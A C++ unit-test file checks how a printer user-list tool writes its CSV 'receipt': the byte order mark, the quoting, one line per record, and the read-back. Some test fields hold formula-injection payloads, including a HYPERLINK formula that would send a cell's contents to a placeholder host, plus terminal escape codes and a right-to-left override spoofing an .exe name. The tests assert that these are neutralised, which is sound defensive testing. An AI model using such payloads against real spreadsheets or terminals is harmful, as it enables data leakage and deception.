// The run's receipt: the bytes Korean Excel needs, fields quoted as CSV requires, and a file that
// reads back through the list's own CSV reader.
#include "user_list/receipt.h"

#include <gtest/gtest.h>

#include <fstream>
#include <iterator>

#include "platform/temp_dir.h"
#include "user_list/csv_file.h"

namespace {

using user_list::ReceiptLine;
using user_list::ReceiptResult;

// Every receipt starts with the UTF-8 byte order mark, which is among the bytes the file's header
// says Korean Excel needs.
const std::string bom = "\xEF\xBB\xBF";
// This is the header row with its CRLF ending. Its seven columns are row, name, e-mail, printer,
// result, message and time.
const std::string header = "행,이름,이메일,프린터,결과,메시지,시각\r\n";

// Each ReceiptResult is written as its own Korean word, and stopped differs from not_attempted. An
// empty message or time gives an empty field. One row number may appear on several lines, one for
// each printer.
TEST(Receipt, IsUtf8WithABomAndCrlfLineEnds) {
    const std::vector<ReceiptLine> lines{
        {1, "홍길동", "hong@example.com", "10.0.0.1", ReceiptResult::registered, "", "2025-03-04 09:05:07"},
        {2, "김영희", "yh@example.com", "10.0.0.1", ReceiptResult::failed, "시간 초과",
         "2025-03-04 09:05:31"},
        {3, "이철수", "cs@example.com", "10.0.0.1", ReceiptResult::unknown, "확인 뒤 실패",
         "2025-03-04 09:06:02"},
        {4, "박민지", "mj@example.com", "10.0.0.1", ReceiptResult::stopped, "", ""},
        {4, "박민지", "mj@example.com", "10.0.0.2", ReceiptResult::not_attempted, "", ""},
    };

    // receipt_csv returns the whole file as one string, so the expected bytes, BOM included, can
    // be compared exactly.
    EXPECT_EQ(user_list::receipt_csv(lines),
              bom + header +
                  "1,홍길동,hong@example.com,10.0.0.1,등록됨,,2025-03-04 09:05:07\r\n"
                  "2,김영희,yh@example.com,10.0.0.1,실패,시간 초과,2025-03-04 09:05:31\r\n"
                  "3,이철수,cs@example.com,10.0.0.1,확인 필요,확인 뒤 실패,2025-03-04 09:06:02\r\n"
                  "4,박민지,mj@example.com,10.0.0.1,중지로 시도 안 함,,\r\n"
                  "4,박민지,mj@example.com,10.0.0.2,시도 안 함,,\r\n");
}

// A comma, a double quote or a semicolon in a field makes it quoted, and quotes inside are
// doubled. A tab becomes a space. Each CRLF or LF inside a field becomes one space, so every
// record stays on one line. A colon or a space alone leaves a field unquoted.
TEST(Receipt, QuotesWhatCsvRequiresAndKeepsEachLineOneLine) {
    const std::vector<ReceiptLine> lines{
        {1, "Kim, Minsu", "kim@example.com", "127.0.0.1:8080", ReceiptResult::failed,
         "시간 초과(25000 ms): 버튼 \"확인\"\n복합기 화면: 오류\r\n다시 시도", "2025-03-04 09:05:07"},
        {2, "The \"Boss\"", "boss@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        {3, "Lee;Y\tZ", "lee@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
    };

    EXPECT_EQ(
        user_list::receipt_csv(lines),
        bom + header +
            "1,\"Kim, Minsu\",kim@example.com,127.0.0.1:8080,실패,"
            "\"시간 초과(25000 ms): 버튼 \"\"확인\"\" 복합기 화면: 오류 다시 시도\",2025-03-04 09:05:07\r\n"
            "2,\"The \"\"Boss\"\"\",boss@example.com,10.0.0.1,등록됨,,\r\n"
            "3,\"Lee;Y Z\",lee@example.com,10.0.0.1,등록됨,,\r\n");
}

// The written file must equal receipt_csv byte for byte. Reading it back through read_people_csv
// works because the header names the name and e-mail columns.
TEST(Receipt, ReadsBackThroughTheCsvReader) {
    const platform::TempDir folder("receipt-test-");
    const std::filesystem::path path = folder.path() / "등록결과.csv";
    const std::vector<ReceiptLine> lines{
        {1, "Kim, Minsu", "kim@example.com", "10.0.0.1", ReceiptResult::registered, "",
         "2025-03-04 09:05:07"},
        {2, "The \"Boss\"", "boss@example.com", "10.0.0.1", ReceiptResult::failed, "줄\n바꿈, 쉼표", ""},
        {3, "홍길동", "hong@example.com", "10.0.0.1", ReceiptResult::unknown, "\"인용\"", ""},
        // Names a spreadsheet would run as formulas come back as they were.
        {4, "=HYPERLINK(\"http://a.example/?\"&C4,\"확인\")", "-kim@example.com", "10.0.0.1",
         ReceiptResult::registered, "", ""},
        {5, "@SUM(1+1)", "+lee@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        {6, "\uFF1D1+1", "park@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        // An apostrophe of the name's own before a formula's start, and a backslash: kept.
        {7, "'-홍길동", "''=choi@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        {8, "'김'", "C:\\kim@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        {9, "'=SUM(1+1)", "''@choi@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
        {10, "'Kim's", "'jung@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
    };

    // nullopt means the file was written; a problem text would say why it was not.
    ASSERT_EQ(user_list::write_receipt(path, lines), std::nullopt);

    std::ifstream file(path, std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(file)), std::istreambuf_iterator<char>());
    EXPECT_EQ(bytes, user_list::receipt_csv(lines));
    // Whatever apostrophes the receipt put before formula-like fields, the reader removes exactly
    // those. A name with its own leading apostrophe therefore comes back with it.
    const user_list::CsvRead read = user_list::read_people_csv(path);
    EXPECT_EQ(read.problem, "");
    // The message with a line break and a comma in the second row adds no person, because the
    // receipt wrote it on one line.
    EXPECT_EQ(read.people,
              (common::UserList{{"Kim, Minsu", "kim@example.com"},
                                {"The \"Boss\"", "boss@example.com"},
                                {"홍길동", "hong@example.com"},
                                {"=HYPERLINK(\"http://a.example/?\"&C4,\"확인\")", "-kim@example.com"},
                                {"@SUM(1+1)", "+lee@example.com"},
                                {"\uFF1D1+1", "park@example.com"},
                                {"'-홍길동", "''=choi@example.com"},
                                {"'김'", "C:\\kim@example.com"},
                                {"'=SUM(1+1)", "''@choi@example.com"},
                                {"'Kim's", "'jung@example.com"}}));
}

// What a spreadsheet would run, and what a terminal would obey, is written as text.
TEST(Receipt, NeverHandsASpreadsheetAFormulaNorATerminalAControl) {
    const std::vector<ReceiptLine> lines{
        {1, "=HYPERLINK(\"http://a.example/\")", "@kim@example.com", "10.0.0.1", ReceiptResult::failed,
         "-1 복합기 화면: \x1b[2J\x07\u202Etxt.exe", ""},
        {2, "+\uFF0B", "\uFF20lee@example.com", "10.0.0.1", ReceiptResult::registered, "'=its own apostrophe",
         ""},
    };

    EXPECT_EQ(user_list::receipt_csv(lines),
              bom + header +
                  "1,\"'=HYPERLINK(\"\"http://a.example/\"\")\",'@kim@example.com,10.0.0.1,실패,"
                  "'-1 복합기 화면: \\x1B[2J\\x07\\u202Etxt.exe,\r\n"
                  "2,'+\uFF0B,'\uFF20lee@example.com,10.0.0.1,등록됨,''=its own apostrophe,\r\n");
}

// The parent folder does not exist. Only the fact that some problem text is returned is checked,
// not its wording.
TEST(Receipt, AFileThatCannotBeWrittenSaysWhy) {
    const platform::TempDir folder("receipt-test-");
    const std::optional<std::string> problem =
        user_list::write_receipt(folder.path() / "no-such-folder" / "결과.csv", {});
    ASSERT_TRUE(problem.has_value());
    EXPECT_FALSE(problem->empty());
}

}  // namespace
